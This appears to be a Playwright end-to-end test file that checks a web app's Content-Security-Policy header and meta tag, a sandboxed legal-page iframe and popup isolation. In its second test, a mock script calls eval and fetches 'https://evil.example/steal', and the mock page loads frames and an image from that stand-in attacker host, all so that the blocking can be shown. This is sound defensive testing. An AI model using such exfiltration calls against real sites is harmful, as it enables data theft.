/** The web page's Content-Security-Policy: what the export and the demo service send, and what it blocks. */
import { expect, test } from '@playwright/test';

import { SERVICE_URL, shot, signIn, test as journey, watchPolicy } from './support';

/**
 * The pattern expects http-equiv before content and captures up to the next double quote; without
 * such a tag the result is undefined. HTML may hold the policy's single quotes as entities, so
 * default-src &#39;self&#39; becomes default-src 'self' again and can be compared with the header.
 */
const policyOfPage = (html: string) => /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(html)?.[1]?.replace(/&#39;|&apos;/g, "'");

test('the exported page carries the policy, and the demo service repeats it as a header', async ({ request }) => {
  const response = await request.get(SERVICE_URL);
  const meta = policyOfPage(await response.text());
  expect(meta).toBeDefined();
  const header = response.headers()['content-security-policy'];
  // Browsers ignore frame-ancestors in a meta tag, so the header is the one place where it takes
  // effect and the one allowed difference between the two.
  expect(header).toBe(`${meta}; frame-ancestors 'self'`);
  // Each directive becomes a key with its list of sources: "object-src 'none'" turns into
  // object-src with ["'none'"].
  const directives = Object.fromEntries((meta ?? '').split('; ').map((part) => [part.split(' ')[0], part.split(' ').slice(1)]));
  expect(directives['default-src']).toEqual(["'self'"]);
  // toEqual also compares length and order, so a script source added later fails here until it is
  // listed.
  expect(directives['script-src']).toEqual([
    "'self'",
    'https://checkout.razorpay.com/v1/checkout.js',
    'https://www.youtube.com/iframe_api',
    'https://www.youtube.com/s/player/',
  ]);
  expect(directives['frame-src']).toContain('blob:');
  // SERVICE_URL ends in a slash and the policy names the bare origin. toContain on an array
  // compares whole entries, so without the slice this negative check would pass whatever the
  // policy held.
  expect(directives['frame-src']).not.toContain(SERVICE_URL.slice(0, -1));
  expect(directives['connect-src']).toContain(SERVICE_URL.slice(0, -1));
  expect(directives['object-src']).toEqual(["'none'"]);
  expect(meta).not.toContain('unsafe-eval');
});

test('a page under the policy cannot run inline script or eval, nor frame, load or reach foreign hosts', async ({ page, request }) => {
  const policy = policyOfPage(await (await request.get(SERVICE_URL)).text()) ?? '';
  // With an empty policy the fixture would run unrestricted and the later failures would mislead,
  // so the test stops here.
  expect(policy).not.toBe('');
  const violations: string[] = [];
  await watchPolicy(page, violations);
  const fixture = `${SERVICE_URL}policy-fixture.html`;
  // The script comes from the service's own origin, which 'self' admits. It therefore runs, and
  // its eval and fetch are what gets refused.
  await page.route(`${SERVICE_URL}policy-fixture.js`, (route) =>
    route.fulfill({
      contentType: 'text/javascript',
      body: `
        try { eval('window.evalRan = true'); } catch (error) { window.evalError = String(error); }
        fetch('https://evil.example/steal').catch(() => { window.fetchRefused = true; });
      `,
    }),
  );
  await page.route(fixture, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><html><head>
        <meta http-equiv="Content-Security-Policy" content="${policy.replace(/"/g, '&quot;')}">
        </head><body>
        <script>window.inlineRan = true;</script>
        <script src="/policy-fixture.js"></script>
        <iframe src="https://evil.example/frame"></iframe>
        <iframe srcdoc="<script>parent.childInlineRan = true</script>"></iframe>
        <img src="https://evil.example/pixel.png">
        </body></html>`,
    }),
  );
  await page.goto(fixture);
  // The script tries eval before it calls fetch, so once the refused fetch has set its flag, the
  // outcome of eval is settled too.
  await expect.poll(() => page.evaluate(() => (window as { fetchRefused?: boolean }).fetchRefused)).toBe(true);
  const ran = await page.evaluate(() => {
    const w = window as { inlineRan?: boolean; evalRan?: boolean; childInlineRan?: boolean; evalError?: string };
    return { inline: w.inlineRan ?? false, eval: w.evalRan ?? false, childInline: w.childInlineRan ?? false, evalError: w.evalError ?? '' };
  });
  expect(ran).toMatchObject({ inline: false, eval: false, childInline: false });
  expect(ran.evalError).toContain('EvalError');
  // Reports can trail the page load. Six is the number of patterns below, and one attempt may
  // report more than once, hence a minimum.
  await expect.poll(() => violations.length).toBeGreaterThanOrEqual(6);
  const blocked = violations.join('\n');
  for (const expected of [
    /script-src-elem blocked inline at .*policy-fixture\.html/,
    /script-src blocked eval/,
    /connect-src blocked https:\/\/evil\.example\/steal/,
    /frame-src blocked https:\/\/evil\.example/,
    /img-src blocked https:\/\/evil\.example\/pixel\.png/,
    /script-src-elem blocked inline .*\(in about:srcdoc\)/,
  ]) {
    expect(blocked).toMatch(expected);
  }
});

journey('the legal page sits in a sandboxed frame; its links leave through the launcher, its own places stay', async ({ page, control }) => {
  await signIn(page);
  await page.getByRole('button', { name: 'ENGLISH', exact: true }).click();
  await page.getByRole('button', { name: 'Meditation Foundations' }).click();
  await expect.poll(async () => (await control.sent('Check_plan_expire')).length).toBe(1);
  await page.waitForTimeout(300);
  await page.getByRole('button', { name: 'Advance Videos' }).click();
  await page.getByText('Refund Policy.').click();
  const frame = page.locator('iframe[title="Legal"]');
  await expect(frame).toHaveAttribute('sandbox', 'allow-same-origin');
  const legal = page.frameLocator('iframe[title="Legal"]');
  await expect(legal.getByRole('heading', { name: 'Terms and conditions' })).toBeVisible();
  const src = await frame.getAttribute('src');

  await legal.getByRole('link', { name: 'Refund policy' }).click();
  // Following a fragment link changes the frame's location but not its src attribute, so the hash
  // is read from contentWindow. That works because the sandbox keeps allow-same-origin.
  await expect.poll(() => frame.evaluate((element) => (element as HTMLIFrameElement).contentWindow?.location.hash)).toBe('#refund');

  // The route is set on the context because the link opens another page, which a route on this
  // page would not cover.
  await page.context().route('https://example.com/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>contact</p>' }));
  // The wait starts before the click; started afterwards, it could miss the event.
  const popup = page.waitForEvent('popup');
  await legal.getByRole('link', { name: 'example.com/contact' }).click();
  const tab = await popup;
  await tab.waitForLoadState();
  expect(tab.url()).toBe('https://example.com/contact');
  // A null opener means the outside page has no handle on the app's window and cannot navigate it.
  expect(await tab.evaluate(() => window.opener)).toBeNull();
  await tab.close();
  // The frame still shows the bundled page.
  await expect(frame).toHaveAttribute('src', src ?? '');
  await expect(legal.getByRole('heading', { name: 'Terms and conditions' })).toBeVisible();
  await shot(page, 'policy-legal');
});
